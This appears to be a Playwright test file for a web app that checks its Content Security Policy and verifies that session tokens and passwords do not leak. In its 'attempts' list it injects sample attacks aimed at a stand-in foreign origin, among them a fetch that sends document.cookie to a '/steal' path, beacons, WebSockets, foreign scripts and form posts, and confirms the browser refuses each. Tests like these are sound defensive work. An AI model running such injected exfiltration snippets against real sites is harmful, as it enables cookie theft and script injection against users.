import { Page, Request, expect, test } from '@playwright/test';
import { answerOf, signIn, storedText } from './helpers/app';
import { API_ORIGIN, DEMO_EMAIL, DEMO_PASSWORD } from './helpers/env';
import {
  APP_ORIGIN,
  FOREIGN_ORIGIN,
  LOOPBACK_ONLY,
  consoleText,
  json,
  onEndpoint,
  openMenu,
  probed,
  trapForeignOrigin,
  watchPage,
} from './helpers/hostile';

test.use({ proxy: LOOPBACK_ONLY });

/** The policy as the browser received it, directive by directive. */
async function policyOf(page: Page): Promise<Map<string, string[]>> {
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const directives = new Map<string, string[]>();
  for (const part of (content ?? '').split(';')) {
    const [name, ...values] = part.trim().split(/\s+/);
    if (name) directives.set(name, values);
  }
  return directives;
}

test.describe('content security policy', () => {
  test('allows only the app, the service and the chat provider, and no eval', async ({ page }) => {
    await page.goto('/login');
    const policy = await policyOf(page);
    // In these builds the chat script comes from the service's own stand-in.
    const chatScriptOrigin = API_ORIGIN;
    const hashes = (values: string[]) => values.filter((value) => /^'sha256-[A-Za-z0-9+/=]+'$/.test(value));

    expect(policy.get('default-src')).toEqual(["'self'"]);
    const scripts = policy.get('script-src') ?? [];
    expect(scripts.filter((value) => !hashes(scripts).includes(value)).sort()).toEqual(
      ["'self'", "'wasm-unsafe-eval'", chatScriptOrigin].sort(),
    );
    const connect = policy.get('connect-src') ?? [];
    expect(connect).toEqual(expect.arrayContaining(["'self'", API_ORIGIN, chatScriptOrigin]));
    for (const name of ['connect-src', 'frame-src']) {
      const others = (policy.get(name) ?? []).filter((v) => ![`'self'`, API_ORIGIN, chatScriptOrigin].includes(v));
      // The chat provider's own hosts only: never a bare scheme or a wildcard for everything.
      for (const host of others) expect(host, name).toMatch(/^(?:https|wss):\/\/(?:\*\.)?[a-z0-9-]+(?:\.[a-z0-9-]+)+$/);
    }
    expect(policy.get('img-src')).toEqual(expect.arrayContaining(["'self'", 'https:', 'data:']));
    expect(policy.get('object-src')).toEqual(["'none'"]);
    expect(policy.get('base-uri')).toEqual(["'self'"]);
    expect(policy.get('form-action')).toEqual(["'none'"]);
    for (const [name, values] of policy) {
      expect(values, name).not.toContain("'unsafe-eval'");
      expect(values, name).not.toContain('*');
      if (name !== 'style-src') expect(values, name).not.toContain("'unsafe-inline'");
      if (name !== 'img-src') expect(values, name).not.toContain('https:');
    }
    // A policy in a meta tag covers only what comes after it.
    const beforePolicy = await page.evaluate(() => {
      const meta = document.querySelector('meta[http-equiv="Content-Security-Policy"]');
      return Array.from(document.querySelectorAll('script, link, style')).filter(
        (element) => meta && element.compareDocumentPosition(meta) & Node.DOCUMENT_POSITION_FOLLOWING,
      ).length;
    });
    expect(beforePolicy).toBe(0);
  });

  /** What a script that got into the page (or a compromised widget) could try; the policy refuses each. */
  const attempts: { name: string; directive: string; run: string }[] = [
    {
      name: 'a picture from a foreign origin',
      directive: 'img-src',
      run: `document.body.append(Object.assign(document.createElement('img'), { src: '${FOREIGN_ORIGIN}/pixel.png' }))`,
    },
    {
      name: 'a script from a foreign origin',
      directive: 'script-src-elem',
      run: `document.body.append(Object.assign(document.createElement('script'), { src: '${FOREIGN_ORIGIN}/x.js' }))`,
    },
    {
      name: 'an inline script',
      directive: 'script-src-elem',
      run: `document.body.append(Object.assign(document.createElement('script'), { textContent: 'window.__ran = 1' }))`,
    },
    {
      name: 'an inline event handler',
      directive: 'script-src-attr',
      run: `const d = document.createElement('div'); d.setAttribute('onclick', 'window.__ran = 1'); document.body.append(d); d.click()`,
    },
    // Later, from a timer: code evaluated by the test driver itself may use eval.
    { name: 'eval', directive: 'script-src', run: `setTimeout(() => { try { eval('window.__ran = 1') } catch {} })` },
    {
      name: 'new Function',
      directive: 'script-src',
      run: `setTimeout(() => { try { new Function('window.__ran = 1')() } catch {} })`,
    },
    {
      name: 'a timer given code as text',
      directive: 'script-src',
      run: `setTimeout(() => setTimeout('window.__ran = 1'))`,
    },
    {
      name: 'sending data to a foreign origin',
      directive: 'connect-src',
      run: `fetch('${FOREIGN_ORIGIN}/steal?d=' + encodeURIComponent(document.cookie)).catch(() => {})`,
    },
    {
      name: 'a beacon to a foreign origin',
      directive: 'connect-src',
      run: `navigator.sendBeacon('${FOREIGN_ORIGIN}/b', 'x')`,
    },
    {
      name: 'a web socket to a foreign origin',
      directive: 'connect-src',
      run: `try { new WebSocket('${FOREIGN_ORIGIN.replace('http', 'ws')}/') } catch {}`,
    },
    {
      name: 'a frame from a foreign origin',
      directive: 'frame-src',
      run: `document.body.append(Object.assign(document.createElement('iframe'), { src: '${FOREIGN_ORIGIN}/' }))`,
    },
    {
      name: 'a plugin object',
      directive: 'object-src',
      run: `const o = document.createElement('object'); o.data = '${FOREIGN_ORIGIN}/x.swf'; document.body.append(o)`,
    },
    {
      name: 'a form posted anywhere',
      directive: 'form-action',
      run: `const f = Object.assign(document.createElement('form'), { method: 'post', action: '${FOREIGN_ORIGIN}/login' }); document.body.append(f); f.submit()`,
    },
    {
      name: 'a base address elsewhere',
      directive: 'base-uri',
      run: `document.querySelector('base').setAttribute('href', '${FOREIGN_ORIGIN}/')`,
    },
  ];

  for (const attempt of attempts) {
    test(`refuses ${attempt.name}`, async ({ page, context }) => {
      const hits = await trapForeignOrigin(context);
      await watchPage(page);
      await page.goto('/login');
      await expect(page.getByRole('textbox', { name: 'Correo Electrónico' })).toBeVisible();

      await page.evaluate(attempt.run);

      await expect.poll(async () => (await probed(page)).csp.map((v) => v.directive)).toContain(attempt.directive);
      expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
      expect(hits).toEqual([]);
      expect(page.url()).toBe(`${APP_ORIGIN}/login`);
    });
  }

  test('a foreign picture inside a news body is refused and never requested', async ({ page, context }) => {
    const hits = await trapForeignOrigin(context);
    const watch = await watchPage(page);
    const failed: string[] = [];
    page.on('requestfailed', (request) => failed.push(`${request.url()} ${request.failure()?.errorText}`));
    await signIn(page);
    await onEndpoint(
      page,
      'GET blogs/*',
      json({
        post: {
          id: 3,
          title: 'Con imagen ajena',
          image: `${FOREIGN_ORIGIN}/portada.png`,
          body: `<p>Texto</p><img src="${FOREIGN_ORIGIN}/rastreo.png" alt="">`,
          created_at: '2026-03-02T10:00:00Z',
        },
      }),
    );
    await page.goto('/tabs/news-detail;id=3');
    await expect(page.getByText('Texto', { exact: true })).toBeVisible();

    await expect
      .poll(async () => (await probed(page)).csp.filter((v) => v.directive === 'img-src').map((v) => v.blocked))
      .toEqual(expect.arrayContaining([`${FOREIGN_ORIGIN}/portada.png`, `${FOREIGN_ORIGIN}/rastreo.png`]));
    // The browser stopped both before anything left it.
    expect(hits).toEqual([]);
    expect(watch.foreign.length).toBeGreaterThan(0);
    await expect
      .poll(() => failed.filter((failure) => failure.startsWith(FOREIGN_ORIGIN)).sort())
      .toEqual([`${FOREIGN_ORIGIN}/portada.png csp`, `${FOREIGN_ORIGIN}/rastreo.png csp`]);
  });

  test('every screen works within the policy: no violation anywhere', async ({ page }) => {
    test.setTimeout(90_000);
    const watch = await watchPage(page);
    const violations: string[] = [];
    const collect = async (where: string) => {
      for (const v of (await probed(page)).csp) violations.push(`${where}: ${v.directive} ${v.blocked}`);
    };
    for (const address of ['/login', '/register', '/recover', '/splash']) {
      await page.goto(address);
      await page.waitForTimeout(500);
      await collect(address);
    }
    await signIn(page);
    await openChat(page);
    await collect('/tabs/home');
    for (const address of ['/tabs/claim-new', '/tabs/claim-list', '/tabs/news-list', '/tabs/faqs', '/tabs/tac']) {
      await page.goto(address);
      await page.waitForTimeout(700);
      await collect(address);
    }
    await page.goto('/tabs/news-list');
    await page.locator('app-news').first().click();
    await expect(page).toHaveURL(/news-detail/);
    await page.waitForTimeout(500);
    await collect('news detail');
    expect(violations).toEqual([]);
    expect(watch.console.filter((text) => /Content Security Policy|Refused to/.test(text))).toEqual([]);
  });
});

/** Opens the chat window of the widget on the home screen (the service's stand-in in these runs). */
async function openChat(page: Page): Promise<void> {
  const launcher = page.frameLocator('#tidio-chat-iframe').locator('#button-body');
  await launcher.click();
  await expect(page.frameLocator('#tidio-chat-iframe').locator('.chat-header')).toBeVisible();
}

test.describe('secrets', () => {
  test('the token and the password stay out of logs, addresses, storage and the page', async ({ page }) => {
    test.setTimeout(90_000);
    const watch = await watchPage(page);
    const requests: Request[] = [];
    page.on('request', (request) => requests.push(request));
    const addresses: string[] = [];
    page.on('framenavigated', (frame) => addresses.push(frame.url()));
    // Read at the network layer: the app navigates at once, which can drop a body read later.
    const login = answerOf<{ user: { api_token: string } }>(page, 'login');

    await signIn(page, DEMO_EMAIL, DEMO_PASSWORD);
    const token = (await login).user.api_token;
    expect(token.length).toBeGreaterThan(8);

    // Use every screen that reads or shows the session.
    await openChat(page);
    await page.goto('/tabs/claim-list');
    await expect(page.getByRole('heading', { name: 'Abierto', exact: true })).toBeVisible();
    const comment = page.getByRole('button', { name: 'VER COMENTARIO' }).first();
    if (await comment.isVisible()) {
      await comment.click();
      await expect(page).toHaveURL(/claim-detail/);
    }
    await page.goto('/tabs/claim-new');
    await expect(page.getByText('Levantamiento de Reclamación')).toBeVisible();
    await page.goto('/tabs/news-list');
    await page.locator('app-news').first().click();
    await expect(page).toHaveURL(/news-detail/);
    await page.goto('/tabs/faqs');
    await page.goto('/tabs/tac');
    await page.goto('/tabs/home');
    await openMenu(page);
    await page.waitForTimeout(500);

    const secrets = { token, password: DEMO_PASSWORD };
    const places: Record<string, string> = {
      'console (as shown)': watch.console.join('\n'),
      'console (arguments in full)': await consoleText(page),
      'page and frame addresses': addresses.join('\n'),
      'request addresses': requests.map((r) => r.url()).join('\n'),
      'localStorage, sessionStorage, cookies, IndexedDB': await storedText(page),
      'page DOM': await page.evaluate(() => {
        const frames = Array.from(document.querySelectorAll('iframe'))
          .map((frame) => {
            try {
              return frame.contentDocument?.documentElement.outerHTML ?? '';
            } catch {
              return '';
            }
          })
          .join('\n');
        return `${document.documentElement.outerHTML}\n${frames}`;
      }),
    };
    for (const [where, text] of Object.entries(places)) {
      for (const [what, secret] of Object.entries(secrets))
        expect(text.includes(secret), `${what} in ${where}`).toBe(false);
    }

    // The bearer header goes to the service only; the chat script is fetched without it.
    const withBearer = [];
    for (const request of requests) {
      const headers = await request.allHeaders().catch(() => request.headers());
      if (headers['authorization']) withBearer.push({ url: request.url(), value: headers['authorization'] });
    }
    expect(withBearer.length).toBeGreaterThan(0);
    for (const { url, value } of withBearer) {
      expect(new URL(url).origin, url).toBe(API_ORIGIN);
      expect(new URL(url).pathname, url).toMatch(/^\/api\/v1\//);
      expect(value).toBe(`Bearer ${token}`);
    }
    const chatScript = requests.find((r) => r.resourceType() === 'script' && new URL(r.url()).origin === API_ORIGIN);
    expect(chatScript, 'chat script request').toBeTruthy();
    expect((await chatScript!.allHeaders())['authorization']).toBeUndefined();
  });
});
